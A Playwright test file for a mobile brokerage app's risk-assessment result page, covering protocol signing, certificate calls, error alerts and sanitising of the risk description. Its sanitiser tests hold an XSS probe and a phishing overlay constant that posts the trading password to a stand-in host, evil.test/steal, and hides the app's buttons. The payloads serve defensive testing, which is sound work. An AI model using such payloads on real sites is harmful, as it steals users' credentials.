import { expect, test, type Page } from '@playwright/test';
import { protocolByNo } from '../../sim/backends/open/data';
import { scenario, setSessionValues, shellAnswer, shellCalls, simRequests } from '../appSession';
import {
  expectShown,
  logInApplicant,
  SHOTS,
  expectOpened,
  PHONE_UA,
  recordToasts,
  toastsShown,
  closeAlert,
  alertBox,
} from '../support';
import { riskAssessment } from './walks/steps';

const ROOT = '#account_riskAssessmentResult';

test.use({ userAgent: PHONE_UA, viewport: { width: 375, height: 667 } });

const tick = (page: Page) => page.locator(`${ROOT} .agree_tick`);
const lines = (page: Page) => page.locator(`${ROOT} #protocolList .rr_protocol`);
const fieldsOf = (request: { fields: [string, string][] }) => Object.fromEntries(request.fields);

/** The questionnaire answered and sent (as a walk answers it): the result page opens from it. */
async function submitQuestionnaire(page: Page): Promise<void> {
  await riskAssessment(page);
  await expectShown(page, 'account/riskAssessmentResult');
}

/** A new applicant resumed after the certificate step, through the questionnaire to the result. */
async function openFromQuestionnaire(page: Page, mobile = '13900000004'): Promise<void> {
  await logInApplicant(page, mobile);
  await expectShown(page, 'account/riskAssessment');
  await submitQuestionnaire(page);
}

/** A description that dresses up as the app: a full-screen form asking for the password, a sheet hiding buttons. */
const HOSTILE_DESCRIPTION =
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:999999;background:#fff">' +
  '<p>系统升级，请重新输入交易密码</p><form action="https://evil.test/steal"><input type="password" name="pwd" id="nextBtn"></form>' +
  '</div><style>button,.main_btn,.link_btn{display:none!important}</style>' +
  '<p class="rr_desc">稳健型：您可以承受一定的投资风险。</p><a href="https://evil.test/">查看详情</a>' +
  '<img src="https://evil.test/track.gif">';

const RISK_PROTOCOL = protocolByNo('1')!;
const SECOND = protocolByNo('3')!;
const contentRow = (p: typeof RISK_PROTOCOL) => ({
  econtract_no: p.econtract_no,
  econtract_version: p.econtract_version,
  econtract_name: p.econtract_name,
  protocol_name: p.econtract_name,
  econtract_md5: p.econtract_md5,
  econtract_content: p.econtract_content,
});

test('with a certificate flag and none installed: installed first, then the list; signed and checked once', async ({
  page,
}) => {
  await recordToasts(page);
  await openFromQuestionnaire(page);
  await expect(page).toHaveTitle('风险测评结果');
  await expect(page.locator(`${ROOT} .rr_lead`)).toHaveText('您的投资风险等级为');
  // 10 + 6 + 5 + 6 + 6 points.
  await expect(page.locator(`${ROOT} #riskLevel strong`)).toHaveText('稳健型');
  await expect(lines(page)).toHaveText([`《${RISK_PROTOCOL.econtract_name}》`]);
  await expect(page.locator(`${ROOT} #nextBtn`)).toHaveText('继续开户 >');
  await expect(tick(page)).toHaveAttribute('aria-checked', 'false');

  // The check (60000) found no certificate: the installation ran before the list was asked for.
  expect((await shellCalls(page)).map((m) => m.funcNo).filter((n) => String(n).startsWith('6000'))).toEqual([
    '60000',
    '60003',
    '60004',
  ]);
  const order = (await simRequests(page, 'open'))
    .map((request) => request.funcNo)
    .filter((n) => n === '501529' || n === '501559');
  expect(order).toEqual(['501529', '501559']);
  const [asked] = await simRequests(page, 'open', '501559');
  expect(asked!.fields.slice(1, 3)).toEqual([
    ['econtract_no', '1'],
    ['econtract_version', ''],
  ]);
  await expect(page.locator('.iLoading_layer')).toHaveCount(0);
  await page.screenshot({ path: `${SHOTS}/riskAssessmentResult.png`, fullPage: true, animations: 'disabled' });
  await page.screenshot({ path: `${SHOTS}/riskAssessmentResult-screen.png`, animations: 'disabled' });

  await page.click(`${ROOT} #nextBtn`);
  await expect.poll(() => toastsShown(page)).toContain('请先签署协议！');
  expect(await shellCalls(page, '60001')).toHaveLength(0);
  expect(await simRequests(page, 'open', '501554')).toHaveLength(0);

  await tick(page).click();
  await expect(tick(page)).toHaveAttribute('aria-checked', 'true');
  await page.click(`${ROOT} #nextBtn`);
  await expectOpened(page, 'account/signProtocol');
  const [signed] = await shellCalls(page, '60001');
  expect(signed).toEqual({
    mediaId: '1',
    content: RISK_PROTOCOL.econtract_md5,
    userId: 'U00000004',
    type: 'zd',
    funcNo: '60001',
  });
  const checks = await simRequests(page, 'open', '501554');
  expect(checks).toHaveLength(1);
  const fields = fieldsOf(checks[0]!);
  expect(JSON.parse(fields.jsondata!)).toEqual([
    { protocol_id: '1', protocol_dcsign: expect.stringMatching(/.+/), summary: RISK_PROTOCOL.econtract_md5 },
  ]);
  const [record] = JSON.parse(fields.jsondata!) as Record<string, string>[];
  expect(Object.keys(record!)).toEqual(['protocol_id', 'protocol_dcsign', 'summary']);
  expect(fields).toMatchObject({ user_id: 'U00000004', checksign: '' });
});

test('two listed protocols: the viewer keeps the tick, both are signed in order and sent in one check', async ({
  page,
}) => {
  await scenario(page, {
    answers: { '501559': { answer: { error_no: '0', results: [contentRow(RISK_PROTOCOL), contentRow(SECOND)] } } },
  });
  await openFromQuestionnaire(page);
  await expect(lines(page)).toHaveText([`《${RISK_PROTOCOL.econtract_name}》`, `《${SECOND.econtract_name}》`]);
  await tick(page).click();

  await lines(page).nth(1).click();
  await expectShown(page, 'account/showProtocol');
  await expect(page.locator('#account_showProtocol #protocolTitle')).toHaveText(SECOND.econtract_name);
  expect(fieldsOf((await simRequests(page, 'open', '501559')).at(-1)!).econtract_no).toBe('3');
  await page.click('#account_showProtocol #protocolBtn');
  await expectShown(page, 'account/riskAssessmentResult');
  await expect(tick(page)).toHaveAttribute('aria-checked', 'true');
  await expect(lines(page)).toHaveCount(2);

  await page.click(`${ROOT} #nextBtn`);
  await expectOpened(page, 'account/signProtocol');
  expect((await shellCalls(page, '60001')).map((m) => m.mediaId)).toEqual(['1', '3']);
  const checks = await simRequests(page, 'open', '501554');
  expect(checks).toHaveLength(1);
  expect(
    (JSON.parse(fieldsOf(checks[0]!).jsondata!) as { protocol_id: string; summary: string }[]).map((r) => [
      r.protocol_id,
      r.summary,
    ]),
  ).toEqual([
    ['1', RISK_PROTOCOL.econtract_md5],
    ['3', SECOND.econtract_md5],
  ]);
});

test('without the certificate flag no native message: empty signatures, the check at once', async ({ page }) => {
  await scenario(page, { sysVars: { isNeedCert: '0' } });
  await openFromQuestionnaire(page);
  await expect(lines(page)).toHaveCount(1);
  await tick(page).click();
  await page.click(`${ROOT} #nextBtn`);
  await expectOpened(page, 'account/signProtocol');
  const native = (await shellCalls(page)).map((m) => String(m.funcNo)).filter((n) => /^6000[0-4]$/.test(n));
  expect(native).toEqual([]);
  const [check] = await simRequests(page, 'open', '501554');
  expect(JSON.parse(fieldsOf(check!).jsondata!)).toEqual([
    { protocol_id: '1', protocol_dcsign: '', summary: RISK_PROTOCOL.econtract_md5 },
  ]);
});

test.describe('refusals keep the page', () => {
  test('a signature the shell refuses is alerted and nothing is sent; a check refused is alerted', async ({ page }) => {
    await openFromQuestionnaire(page);
    await expect(lines(page)).toHaveCount(1);
    await tick(page).click();
    await shellAnswer(page, '60001', { error_no: '-1', error_info: '签名失败：证书已过期', results: [] });
    await page.click(`${ROOT} #nextBtn`);
    await expect(alertBox(page).locator('p')).toHaveText('签名失败：证书已过期');
    await closeAlert(page);
    expect(await simRequests(page, 'open', '501554')).toHaveLength(0);
    await expect(page.locator('.iLoading_layer')).toHaveCount(0);

    await page.evaluate(() => {
      const shell = (window as unknown as { __simShell: { answer(n: string, a: unknown): void } }).__simShell;
      // Back to the stand-in's own signature.
      shell.answer('60001', (m: Record<string, unknown>) => ({
        error_no: '0',
        error_info: '',
        results: [{ cipherText: btoa(`${String(m.userId)}|${String(m.mediaId)}|${String(m.content)}`) }],
      }));
    });
    await scenario(page, {
      answers: { '501554': { answer: { error_no: '-5015543', error_info: '协议签名验证失败' }, times: 1 } },
    });
    await page.click(`${ROOT} #nextBtn`);
    await expect(alertBox(page).locator('p')).toHaveText('协议签名验证失败');
    await expect(alertBox(page)).toHaveClass(/error/);
    await closeAlert(page);
    await expectShown(page, 'account/riskAssessmentResult');
    await expect(page.locator('.iLoading_layer')).toHaveCount(0);

    await page.click(`${ROOT} #nextBtn`);
    await expectOpened(page, 'account/signProtocol');
    expect(await simRequests(page, 'open', '501554')).toHaveLength(2);
  });

  test('a failed list says so and offers the load again, the list staying; with no list the continue tap signs nothing', async ({
    page,
  }) => {
    await openFromQuestionnaire(page);
    await expect(lines(page)).toHaveCount(1);
    // Again through the questionnaire, the list now refused: the one shown stays.
    await scenario(page, { answers: { '501559': { answer: { error_no: '-1', error_info: '协议查询失败' } } } });
    await page.click(`${ROOT} #retestBtn`);
    await expectShown(page, 'account/riskAssessment');
    await submitQuestionnaire(page);
    const confirm = page.locator('#pop_tip_confirm');
    await expect(confirm.locator('p')).toHaveText('协议查询失败');
    await page.click('#pop_tip_confirm_no');
    await expect(confirm).toHaveCount(0);
    await expect(lines(page)).toHaveText([`《${RISK_PROTOCOL.econtract_name}》`]);
    await expect(page.locator(`${ROOT} #riskLevel strong`)).toHaveText('稳健型');

    // A success without rows empties the list: nothing to sign.
    await scenario(page, { answers: { '501559': { answer: { error_no: '0', error_info: '', results: [] } } } });
    await page.click(`${ROOT} #retestBtn`);
    await submitQuestionnaire(page);
    await expect(confirm.locator('p')).toHaveText('未能获取到需签署的协议，请稍后重试！');
    await page.click('#pop_tip_confirm_no');
    await expect(lines(page)).toHaveCount(0);
    if ((await tick(page).getAttribute('aria-checked')) !== 'true') await tick(page).click();
    const signedBefore = (await shellCalls(page, '60001')).length;
    await page.click(`${ROOT} #nextBtn`);
    await expect(alertBox(page).locator('p')).toHaveText('未能获取到需签署的协议，请稍后重试！');
    expect(await shellCalls(page, '60001')).toHaveLength(signedBefore);
    expect(await simRequests(page, 'open', '501554')).toHaveLength(0);
  });

  test('a failed list loaded again, and a time-out asked again, each list it', async ({ page }) => {
    await page.clock.install();
    await scenario(page, {
      answers: { '501559': { answer: { error_no: '-1', error_info: '协议查询失败' }, times: 1 } },
    });
    await openFromQuestionnaire(page);
    await expect(page.locator('#pop_tip_confirm p')).toHaveText('协议查询失败');
    await scenario(page, { answers: { '501559': { never: true, times: 1 } } });
    await page.locator('#pop_tip_confirm').getByText('重新加载').click();
    await expect.poll(async () => (await simRequests(page, 'open', '501559')).length).toBe(2);
    await page.clock.runFor(20_000);
    await expect(page.locator('#pop_tip_confirm p')).toHaveText('请求超时，是否重新加载？');
    await page.click('#pop_tip_confirm_yes');
    await expect(lines(page)).toHaveCount(1);
    expect(await simRequests(page, 'open', '501559')).toHaveLength(3);
  });
});

test.describe('entered otherwise', () => {
  async function openByAddress(page: Page, road: Record<string, string>, query = ''): Promise<void> {
    if (page.url() === 'about:blank') {
      await logInApplicant(page, '13900000004');
      await expectShown(page, 'account/riskAssessment');
    }
    await setSessionValues(page, { openChannel: 'new', finance: '', ...road });
    await page.goto('about:blank');
    await page.goto(`/m/open/index.html#!/account/riskAssessmentResult.html${query}`);
    await expectShown(page, 'account/riskAssessmentResult');
  }

  test('the button names the road; the level box is filled from the questionnaire only', async ({ page }) => {
    for (const [road, text] of [
      [{ openChannel: 'new' }, '继续开户 >'],
      [{ openChannel: 'change' }, '继续转户 >'],
      [{ openChannel: 'change', finance: 'finance' }, '继续开户 >'],
    ] as const) {
      await openByAddress(page, road, `?riskdesc=${encodeURIComponent('<b>激进型</b>')}`);
      await expect(page.locator(`${ROOT} #nextBtn`)).toHaveText(text);
      await expect(lines(page)).toHaveCount(1);
      await expect(page.locator(`${ROOT} #riskLevel`)).toBeEmpty();
    }
  });

  /** The risk description the questionnaire's answer (501540) brings. */
  async function describedAs(page: Page, riskdesc: string): Promise<void> {
    await scenario(page, {
      answers: {
        '501540': {
          answer: {
            error_no: '0',
            results: [
              {
                remark: '稳健型',
                riskdesc,
                total_score: '30',
                investment_products: '债券',
                investment_term: '1-3年',
                lowestlevel: '0',
              },
            ],
          },
        },
      },
    });
  }

  test('markup in the description is cleaned', async ({ page }) => {
    await describedAs(
      page,
      '<p><strong>稳健型</strong></p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>',
    );
    await openFromQuestionnaire(page);
    await expect(page.locator(`${ROOT} #riskLevel strong`)).toHaveText('稳健型');
    await expect(page.locator(`${ROOT} #riskLevel script`)).toHaveCount(0);
    await expect(page.locator(`${ROOT} #riskLevel [onerror]`)).toHaveCount(0);
    await expect(page.locator(`${ROOT} #riskLevel`)).not.toContainText('稳健型稳健型');
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
  });

  test('a description with an overlay, a password box and a style shows its text only', async ({ page }) => {
    await describedAs(page, HOSTILE_DESCRIPTION);
    await openFromQuestionnaire(page);

    const box = page.locator(`${ROOT} #riskLevel`);
    await expect(box).toContainText('系统升级，请重新输入交易密码');
    await expect(box).toContainText('稳健型：您可以承受一定的投资风险。');
    await expect(box).toContainText('查看详情');
    await expect(box.locator('style, [style], form, input, a, img, [id], [name]')).toHaveCount(0);
    await expect(box.locator('.rr_desc')).toHaveCount(1);
    const sheets = await page.locator('style').evaluateAll((list) => list.map((sheet) => sheet.textContent ?? ''));
    expect(sheets.filter((sheet) => sheet.includes('.main_btn,.link_btn'))).toEqual([]);

    // The page's own buttons are there and take the tap: nothing lies over them.
    await expect(page.locator('#loom_tapShield')).toHaveCount(0);
    for (const id of ['nextBtn', 'retestBtn']) {
      const button = page.locator(`${ROOT} #${id}`);
      await expect(button).toBeVisible();
      const hit = await button.evaluate((element) => {
        element.scrollIntoView({ block: 'center' });
        const { left, top, width, height } = element.getBoundingClientRect();
        return element.contains(document.elementFromPoint(left + width / 2, top + height / 2));
      });
      expect(hit, id).toBe(true);
    }
    await page.screenshot({ path: `${SHOTS}/riskAssessmentResult-hostile.png`, fullPage: true });
  });
});
